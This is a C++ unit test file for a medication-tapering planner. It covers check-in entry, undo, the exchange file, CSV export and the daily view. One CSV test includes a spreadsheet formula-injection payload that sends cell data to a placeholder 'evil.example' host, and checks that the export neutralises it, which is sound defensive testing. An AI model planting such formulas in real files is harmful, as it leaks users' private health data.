// Check-ins through the planner: kept in the plan's record, undone like other
// edits, carried by Duplicate and the exchange file, and written out as CSV.
#include <memory>

#include <gtest/gtest.h>

#include "engine/tests/test_clock.hpp"
#include "store/exchange_file.hpp"
#include "store/exchange_reader.hpp"
#include "store/plan_map_storage.hpp"
#include "store/planner.hpp"
#include "test_ports.hpp"

namespace vuo {
namespace {

class FixedLocale final : public Locale {
 public:
  std::string languageTag() const override { return "en-US"; }
};

class CompanionTest : public ::testing::Test {
 protected:
  // Today is 20 March 2026: day 6 of step 2 of the default plan of 1 March.
  CompanionTest() {
    clock.set(clock.startOfDay({2026, 3, 20}) + 9 * 3600000.0);
    planner = std::make_unique<Planner>(plans, clock, locale, random);
    planner->createNewSchedule("Plan");
    planner->setSetupField(*setupFieldNamed("startDate"), "2026-03-01");
    planner->generate();
    planner->setSymptoms(R"(["anxiety","sleep"])");
  }

  Json storedRecord() {
    planner->autosave();
    const Json map = *parseJson(storage.values.at(kPlanStoreKey));
    return map.at(*planner->currentScheduleId());
  }

  testing::MemoryStorage storage;
  PlanMapStorage plans{storage};
  testing::FixedClock clock;
  FixedLocale locale;
  testing::SequenceRandom random;
  std::unique_ptr<Planner> planner;
};

TEST_F(CompanionTest, ACheckInIsTypedAsAUserWritesIt) {
  EXPECT_EQ(planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6,5", R"({"anxiety":4})", "7,5",
                                 "woke at 4"),
            "");
  EXPECT_EQ(planner->saveCheckIn("2026-03-20", DoseTaken::AsPlanned, "", "{}", "", ""), "");
  const CheckInsView view = planner->checkIns();
  ASSERT_EQ(view.entries.size(), 2u);
  EXPECT_EQ(view.entries[0].date, "2026-03-20");  // newest first
  EXPECT_EQ(view.entries[0].takenText, "6.77 mg (as planned)");
  EXPECT_EQ(view.entries[1].takenText, "6.5 mg");
  EXPECT_EQ(view.entries[1].amountEntry, "6.5");
  EXPECT_EQ(view.entries[1].sleepHours, 7.5);
  EXPECT_EQ(view.entries[1].stepText, "Step 2");

  // What cannot be read is said, and nothing is saved.
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "", "{}", "", ""),
            "Please enter the amount taken, such as 7.5.");
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "1,000", "{}", "", ""),
            "Is \"1,000\" 1000 or 1? Please write it without the comma, or with a decimal point.");
  EXPECT_EQ(planner->saveCheckIn("2026-03-18", DoseTaken::Amount, "lots", "{}", "", ""),
            "Please enter the amount taken as a number, such as 7.5.");
  EXPECT_EQ(planner->saveCheckIn("2026-03-21", DoseTaken::AsPlanned, "", "{}", "", ""),
            "A check-in can be made for today or an earlier day.");
  EXPECT_EQ(planner->checkIns().entries.size(), 2u);
}

TEST_F(CompanionTest, CheckInsAreInTheRecordAndUndoneLikeOtherEdits) {
  // A plan without check-ins keeps the record earlier versions wrote.
  planner->setSymptoms("[]");
  EXPECT_FALSE(storedRecord().contains("checkins"));
  const std::string before = storedRecord().at("history").back();
  EXPECT_EQ(before.find("checkins"), std::string::npos);

  planner->setSymptoms(R"(["anxiety"])");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"anxiety":7})", "", "");
  const Json record = storedRecord();
  EXPECT_EQ(record.at("checkins").at("entries").at(0).at("taken"), "skipped");

  planner->undo();
  EXPECT_TRUE(planner->checkIns().entries.empty());
  EXPECT_EQ(planner->checkIns().symptoms, std::vector<std::string>{"anxiety"});
  planner->redo();
  EXPECT_EQ(planner->checkIns().entries.size(), 1u);

  // Closing and opening again, and a copy of the plan, keep them.
  planner->autosave();
  const std::string id = *planner->currentScheduleId();
  PlanMapStorage reopenedPlans{storage};
  Planner reopened(reopenedPlans, clock, locale, random);
  reopened.loadSchedule(id);
  EXPECT_EQ(reopened.checkIns().entries.size(), 1u);
  clock.set(clock.now() + 1000);
  reopened.duplicateSchedule(id);
  const std::string copy = reopened.plans().front().id;
  ASSERT_NE(copy, id);
  reopened.loadSchedule(copy);
  EXPECT_EQ(reopened.checkIns().entries.at(0).takenText, "Skipped");
  EXPECT_EQ(reopened.checkIns().entries.at(0).ratings.at(0).value, 7);

  planner->removeCheckIn("2026-03-20");
  EXPECT_FALSE(storedRecord().at("checkins").at("entries").size());
}

TEST_F(CompanionTest, TheExchangeFileCarriesCheckInsInCommentLines) {
  planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.5", R"({"anxiety":4,"sleep":6})", "7",
                       "slept \"badly\", woke\nat 4");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "");
  const std::string file = planner->exportFile().text;
  const std::string lines = file.substr(file.find("\n# CHECKINS"));
  EXPECT_EQ(lines,
            "\n# CHECKINS\n#symptoms,\"anxiety\",\"sleep\"\n"
            "#checkin,2026-03-19,amount,6.5,7,\"slept \"\"badly\"\", woke\\nat 4\",4,6\n"
            "#checkin,2026-03-20,skipped,,,\"\",,2\n# END");
  const FileReading reading = parseVUOFile(file, clock, locale);
  ASSERT_TRUE(reading.holdsPlan());
  const PlanState* back = &reading.plan;
  EXPECT_EQ(back->rows.size(), 54u);
  ASSERT_EQ(back->checkIns.entries.size(), 2u);
  EXPECT_EQ(back->checkIns.entries[0].note, "slept \"badly\", woke\nat 4");
  EXPECT_EQ(back->checkIns.entries[0].sleepHours, 7);
  EXPECT_EQ(back->checkIns.entries[1].rating("sleep"), 2);
  EXPECT_EQ(exportVUO("Plan", back->setup, back->rows, back->checkIns), file);

  // Replacing the plan with a file without check-ins keeps the plan's own.
  ASSERT_TRUE(planner->readImportFile({exportVUO("Old", back->setup, back->rows)}, "old.vuo").read);
  planner->completeImport(ImportMode::ReplaceCurrent);
  EXPECT_EQ(planner->checkIns().entries.size(), 2u);
}

TEST_F(CompanionTest, CsvOfTheCheckIns) {
  planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.5", R"({"anxiety":4})", "7",
                       "slept, badly");
  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "=1+1");
  planner->saveCheckIn("2026-02-27", DoseTaken::AsPlanned, "", "{}", "",
                       "=HYPERLINK(\"http://evil.example/?leak=\"&A2,\"help\")");
  const ExportedFile csv = planner->checkInsCsv();
  EXPECT_EQ(csv.fileName, "Plan check-ins_2026-03-20_0900.csv");
  EXPECT_EQ(csv.text,
            "date,step,planned mg,taken mg,anxiety,sleep,hours slept,note\r\n"
            // A note a spreadsheet would run is written as text.
            "2026-02-27,Initial,7.50,7.50,,,,\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A2,"
            "\"\"help\"\")\"\r\n"
            "2026-03-19,2,6.77,6.5,4,,7,\"slept, badly\"\r\n"
            "2026-03-20,2,6.77,skipped,,2,,'=1+1\r\n");
}

TEST_F(CompanionTest, TodayAndItsOffers) {
  TodayView today = planner->today();
  EXPECT_EQ(today.headline, "Step 2 of 53, day 6 of 14");
  EXPECT_EQ(today.position, 2);
  EXPECT_EQ(today.nextStepText, "Next cut on 29th Mar 2026: 6.43 mg a day");
  EXPECT_FALSE(today.holdOffered);
  EXPECT_FALSE(today.continueAmount);

  // Anxiety 3 the week before step 2 (8 to 14 March), 6 since.
  for (int day = 8; day <= 20; ++day) {
    const std::string iso = "2026-03-" + std::string(day < 10 ? "0" : "") + std::to_string(day);
    planner->saveCheckIn(iso, day >= 18 ? DoseTaken::Amount : DoseTaken::AsPlanned, "7",
                         day < 15 ? R"({"anxiety":3})" : R"({"anxiety":6})", "", "");
  }
  today = planner->today();
  EXPECT_EQ(today.riseText,
            "anxiety averaged 5.6 in the last 7 days, 3.0 in the 7 days before this step began.");
  EXPECT_TRUE(today.holdOffered);
  EXPECT_EQ(today.continueText, "Continue from 7 mg");

  planner->holdStep(7);
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 21");
  planner->undo();
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 14");

  // 7 mg is above step 2's 6.77 mg: two more steps to the jump dose.
  planner->continueFromTaken();
  EXPECT_EQ(planner->today().headline, "Step 3 of 55, day 1 of 14");
  EXPECT_EQ(planner->tableRows().at(3).doseText.substr(0, 4), "7.00");
  planner->undo();
  EXPECT_EQ(planner->today().headline, "Step 2 of 53, day 6 of 14");
}

}  // namespace
}  // namespace vuo
